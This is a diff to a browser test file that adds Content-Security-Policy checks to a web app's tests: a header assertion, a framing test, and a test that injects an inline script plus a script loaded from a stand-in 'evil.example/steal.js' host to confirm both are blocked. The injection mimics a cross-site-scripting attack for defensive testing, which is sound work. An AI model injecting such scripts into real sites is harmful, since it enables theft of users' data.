@@ -1,4 +1,4 @@
-import { readEnv, withBrowser } from './support';
+import { readEnv, reportPolicyViolations, withBrowser } from './support';
 
 const { baseUrl } = readEnv();
 const browser = withBrowser();
@@ -7,9 +7,11 @@ test('the web build served by the service loads without a page error', async () 
   const page = await browser().newPage();
   const errors: string[] = [];
   page.on('pageerror', (error) => errors.push(error.message));
+  await reportPolicyViolations(page, errors);
   const response = await page.goto(baseUrl, { waitUntil: 'load' });
   await page.waitForTimeout(1000);
   expect(response?.status()).toBe(200);
+  expect(response?.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
   expect(await page.locator('#root').count()).toBe(1);
   // The bundle was built for this service, not the development default.
   const bundle = await page.evaluate(`(async () => {
@@ -56,5 +58,47 @@ test('a sign-up posted from the page as FormData reaches the service intact', as
     ['password', 'open sesame'],
   ]);
   expect(signedIn).toMatchObject({ musteriMail: email, musteriName: ' Page Player ' });
+  await page.close();
+});
+
+test("the page's policy holds: what it does not allow is blocked and reported", async () => {
+  const page = await browser().newPage();
+  const errors: string[] = [];
+  await reportPolicyViolations(page, errors);
+  await page.goto(baseUrl, { waitUntil: 'load' });
+  // An injected inline script and a script of another site, as a cross-site attack would try.
+  const ran = await page.evaluate(`(async () => {
+    window.injected = false;
+    const inline = document.createElement('script');
+    inline.textContent = 'window.injected = true';
+    document.body.appendChild(inline);
+    const foreign = document.createElement('script');
+    foreign.src = 'https://evil.example/steal.js';
+    document.body.appendChild(foreign);
+    await new Promise((done) => setTimeout(done, 300));
+    return window.injected;
+  })()`);
+  expect(ran).toBe(false);
+  expect(errors).toEqual(
+    expect.arrayContaining([
+      expect.stringMatching(/^CSP violation: script-src-elem inline/),
+      expect.stringMatching(/^CSP violation: script-src-elem https:\/\/evil\.example/),
+    ]),
+  );
+  await page.close();
+});
+
+test('a foreign page cannot frame the app', async () => {
+  const page = await browser().newPage();
+  await page.setContent(`<iframe src="${baseUrl}/" width="300" height="300"></iframe>`);
+  await page.waitForTimeout(1500);
+  const framed = page.frames().find((frame) => frame.url().startsWith(baseUrl));
+  const drawn = framed
+    ? await framed
+        .locator('#root')
+        .count()
+        .catch(() => 0)
+    : 0;
+  expect(drawn).toBe(0);
   await page.close();
 });
